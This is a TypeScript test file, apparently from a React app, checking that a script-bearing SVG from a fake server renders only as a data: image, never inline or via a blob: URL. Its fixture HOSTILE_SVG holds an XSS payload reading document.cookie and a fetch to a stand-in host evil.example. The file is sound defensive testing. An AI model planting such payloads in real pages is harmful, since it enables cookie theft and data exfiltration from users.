/*
 * Checks that an SVG carrying scripts reaches the page solely as the address of an img, whichever
 * view draws it and whatever type the server claims. Browsers run no script in an SVG loaded as an
 * image, so the markup itself may stay unchanged.
 */
import { render, waitFor } from '@testing-library/react';
import type { ReactElement } from 'react';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { FAKE_API_ORIGIN, FakePictureServer, fakePictureSession, memoryPictureCache } from '../../services/network_pictures/fake_picture_server';
import { setPictureSession } from '../../services/network_pictures/picture_session';
import { setSharedPictureCache } from '../../services/network_pictures/shared_picture_cache';
import { CachedNetworkImageHeaders } from './cached_network_image_headers';
import { SvgPictureNetworkHeaders } from './svg_picture_network_headers';

const ICON = `${FAKE_API_ORIGIN}/icons/home.svg`;
/**
 * Holds script in two forms, an event attribute and a script element, and a plain shape beside
 * them.
 */
const HOSTILE_SVG = `<svg xmlns="http://www.w3.org/2000/svg" onload="alert(document.cookie)">
  <script>fetch('https://evil.example/?' + localStorage.length)</script>
  <rect width="10" height="10"/>
</svg>`;
const SVG_ADDRESS = 'data:image/svg+xml,';

describe('an SVG of the server with a script', () => {
  let server: FakePictureServer;

  beforeEach(() => {
    server = new FakePictureServer();
    server.body = HOSTILE_SVG;
    setSharedPictureCache(memoryPictureCache(server));
    setPictureSession(fakePictureSession());
  });

  // The three served types differ while the body stays the same, so the outcome has to come from
  // the bytes.
  it.each<[string, string, ReactElement]>([
    ['an SVG picture', 'text/plain', <SvgPictureNetworkHeaders key="svg" url={ICON} color={0xff000000} />],
    ['a cached picture', 'image/svg+xml', <CachedNetworkImageHeaders key="cached" src={ICON} withToken={false} />],
    ['a cached picture', 'image/png', <CachedNetworkImageHeaders key="cached" src={ICON} withToken={false} />],
  ])('shows as %s served as %s only as an image from a data: address, where its script cannot run', async (_view, type, view) => {
    server.contentType = type;
    const createObjectUrl = vi.spyOn(URL, 'createObjectURL');
    const { container } = render(view);

    await waitFor(() => expect(container.querySelector('img')?.getAttribute('src')).toMatch(/^data:/));
    const src = container.querySelector('img')?.getAttribute('src') ?? '';
    const svg = decodeURIComponent(src.slice(SVG_ADDRESS.length));
    // The slice above cuts by length alone, so the prefix itself is checked here.
    expect(src.startsWith(SVG_ADDRESS)).toBe(true);
    expect(svg).toBe(HOSTILE_SVG);
    // Opened as a page, a blob: address of this SVG would run its script in the application's
    // origin.
    expect(createObjectUrl).not.toHaveBeenCalled();
    // Catches markup that was inserted into the page as elements, where its handlers could run.
    expect(container.querySelector('svg, script, [onload]')).toBeNull();
  });
});
